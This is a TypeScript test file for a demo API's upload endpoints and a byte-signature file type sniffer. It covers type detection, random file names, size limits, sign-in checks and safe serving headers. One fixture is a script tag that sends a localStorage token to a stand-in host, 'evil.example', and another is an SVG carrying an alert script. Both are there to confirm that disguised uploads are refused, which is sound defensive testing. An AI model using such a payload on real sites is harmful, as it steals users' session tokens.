/*
 * Drives the upload and file endpoints through dispatch with a hand-built context, and calls sniff
 * directly on small byte samples. Each test starts from a reset backend and a fresh sign-in, whose
 * token sits in a module variable that the request helpers read as their default. A posted file's
 * reply holds an address, and served turns that address back into a GET, so a test can follow one
 * file from upload to download. Refusals are checked by the code inside the JSON reply, a missing
 * file by the response status.
 */
import { beforeEach, describe, expect, it } from 'vitest'
import { dispatch, type Ctx, type UploadedFile } from '../core.ts'
import { call } from '../client.ts'
import { DEMO_MOBILE } from '../data/members.ts'
import { IMAGE_LIMIT, sniff } from './upload.ts'

/**
 * The samples hold little more than the signature bytes that sniff compares, so they are enough to
 * be recognised but are not complete files.
 */
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex')
const JPEG = Buffer.from('ffd8ffe000104a464946', 'hex')
const GIF = Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1')
/**
 * latin1 turns each character into one byte, so the offsets hold: RIFF at 0, four length bytes,
 * then the form name at 8, where sniff tells WEBP from WAVE.
 */
const WEBP = Buffer.from('RIFF\x24\x00\x00\x00WEBPVP8 ', 'latin1')
const WAV = Buffer.from('RIFF\x24\x00\x00\x00WAVEfmt ', 'latin1')
/**
 * "ftyp" starts at byte 4 and the brand at byte 8. The brand "isom" leaves audio or video to the
 * declared type, while "M4A " in the next sample, with its trailing space, means audio whatever is
 * declared.
 */
const MP4 = Buffer.from('\x00\x00\x00\x18ftypisom\x00\x00\x02\x00', 'latin1')
const M4A = Buffer.from('\x00\x00\x00\x18ftypM4A \x00\x00\x02\x00', 'latin1')
const WEBM = Buffer.from('1a45dfa39f4286810142f7', 'hex')
const MP3 = Buffer.from('ID3\x04\x00\x00\x00\x00\x00', 'latin1')
const AMR = Buffer.from('#!AMR\n\x3c', 'latin1')
const SCRIPT = Buffer.from('<script>fetch("//evil.example/?t="+localStorage.getItem("chy_uiddwzygx3332_svpor"))</script>')

let token = ''

/**
 * The default bearer is evaluated on each call, so it picks up the token that beforeEach has just
 * set; an empty string makes the caller a visitor. The origin becomes the start of the addresses
 * that uploads answer.
 */
function ctx(method: string, path: string, files: UploadedFile[] = [], query: Record<string, string> = {}, bearer = token): Ctx {
  return { method, path, query, body: {}, files, headers: {}, token: bearer, origin: 'http://127.0.0.1:5173' }
}

async function send(path: string, files: UploadedFile[], bearer = token) {
  return JSON.parse((await dispatch(ctx('POST', path, files, {}, bearer))).body.toString())
}

/**
 * Routes are registered without the "/demo-api/" prefix, so it is cut off before dispatch. The
 * empty bearer shows that reading a file takes no sign-in.
 */
function served(url: string) {
  const u = new URL(url)
  return dispatch(ctx('GET', u.pathname.replace('/demo-api/', ''), [], Object.fromEntries(u.searchParams), ''))
}

const file = (data: Buffer, type = 'image/png', filename = 'a.png'): UploadedFile => ({ field: 'file', filename, type, data })
/**
 * png(40) is the 16-byte sample followed by 24 bytes of value 7. A size below 16 still gives the
 * whole sample, because the padding is clamped at 0.
 */
const png = (size = PNG.length) => file(Buffer.concat([PNG, Buffer.alloc(Math.max(0, size - PNG.length), 7)]))

beforeEach(async () => {
  await call('POST', '__reset')
  token = (await call('POST', '__login', { body: { mobile: DEMO_MOBILE } })).datas.token
})

// Rows with an empty declared type show that the bytes alone decide. MP4 and WEBM appear twice
// because there the declared type picks audio or video.
describe('sniff', () => {
  it.each([
    ['png', PNG, '', 'image/png'],
    ['jpeg', JPEG, '', 'image/jpeg'],
    ['gif', GIF, '', 'image/gif'],
    ['webp', WEBP, '', 'image/webp'],
    ['wav', WAV, '', 'audio/wav'],
    ['mp4 video', MP4, 'video/mp4', 'video/mp4'],
    ['mp4 declared as a recording', MP4, 'audio/mp4', 'audio/mp4'],
    ['m4a', M4A, '', 'audio/mp4'],
    ['webm video', WEBM, 'video/webm', 'video/webm'],
    ['webm recording', WEBM, 'audio/webm;codecs=opus', 'audio/webm'],
    ['mp3', MP3, '', 'audio/mpeg'],
    ['amr', AMR, '', 'audio/amr'],
  ])('reads %s from its first bytes', (_name, data, declared, type) => {
    expect(sniff(data, declared)?.type).toBe(type)
  })

  it.each([
    ['a script declared as video', SCRIPT, 'video/mp4,text/html'],
    ['an svg declared as png', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'image/png'],
    ['html', Buffer.from('<!doctype html><p>hi'), 'text/html'],
    ['nothing', Buffer.alloc(0), 'image/png'],
  ])('knows no type for %s', (_name, data, declared) => {
    // An empty buffer passes through every check without a failed read: subarray yields an empty
    // string, and the numeric reads are guarded by a length test.
    expect(sniff(data, declared)).toBeUndefined()
  })
})

describe('uploads', () => {
  it('keeps a picture under a random name and serves it back with its sniffed type and safe headers', async () => {
    // The declared type is wrong on purpose, so the image/png in the reply can only come from the
    // bytes.
    const r = await send('customer/upload/images', [{ ...png(40), type: 'video/mp4,text/html' }])
    expect(r).toMatchObject({ code: 200, datas: { type: 'image/png' } })
    const url = new URL(r.datas.url)
    expect(url.origin).toBe('http://127.0.0.1:5173')
    expect(url.searchParams.get('id')).toMatch(/^[0-9a-f]{32}$/)
    const out = await served(r.datas.url)
    expect(out).toMatchObject({ status: 200, type: 'image/png', headers: { 'X-Content-Type-Options': 'nosniff', 'Content-Security-Policy': 'sandbox' } })
    expect(Buffer.from(out.body as Buffer).subarray(0, PNG.length)).toEqual(PNG)
  })

  it('names files so that one address tells nothing of the next', async () => {
    const a = new URL((await send('customer/upload/images', [png()])).datas.url).searchParams.get('id')
    const b = new URL((await send('customer/upload/images', [png()])).datas.url).searchParams.get('id')
    expect(a).toMatch(/^[0-9a-f]{32}$/)
    expect(a).not.toBe(b)
  })

  it('keeps a recording and answers it as the first entry with videoUrl', async () => {
    const r = await send('customer/upload/upfiles', [file(MP3, 'audio/mpeg', 'v.mp3')])
    expect(r).toMatchObject({ code: 200, datas: [{ type: 'audio/mpeg' }] })
    expect((await served(r.datas[0].videoUrl)).type).toBe('audio/mpeg')
  })

  // The oversized picture is a single byte over the limit, as a picture of exactly IMAGE_LIMIT
  // bytes is still accepted.
  it.each([
    ['customer/upload/images', [], '请选择要上传的图片'],
    ['customer/upload/images', [png(IMAGE_LIMIT + 1)], '最大字节1048576,请检查图片大小'],
    ['customer/upload/images', [file(SCRIPT, 'video/mp4,text/html', 'x.mp4')], '只能上传图片'],
    ['customer/upload/images', [file(Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), 'image/svg+xml', 'a.svg')], '只能上传图片'],
    ['customer/upload/upfiles', [png()], '只能上传视频或语音'],
    ['customer/upload/upfiles', [file(SCRIPT, 'audio/mpeg', 'x.mp3')], '只能上传视频或语音'],
  ])('%s refuses %#', async (path, files, text) => {
    expect(await send(path, files as UploadedFile[])).toMatchObject({ code: 400, msg: text, message: text })
  })

  it.each(['customer/upload/images', 'customer/upload/upfiles'])('%s refuses a caller without a sign-in', async (path) => {
    // An MP4 would pass on both routes, since the first turns away audio and the second pictures,
    // so the 401 can only come from the missing or unknown token.
    expect(await send(path, [file(MP4, 'video/mp4')], '')).toMatchObject({ code: 401, msg: '请先登录' })
    expect(await send(path, [file(MP4, 'video/mp4')], 'forged')).toMatchObject({ code: 401 })
  })

  it('answers 404 for a file it does not hold', async () => {
    expect((await dispatch(ctx('GET', 'customer/upload/file', [], { id: '1001' }))).status).toBe(404)
  })
})
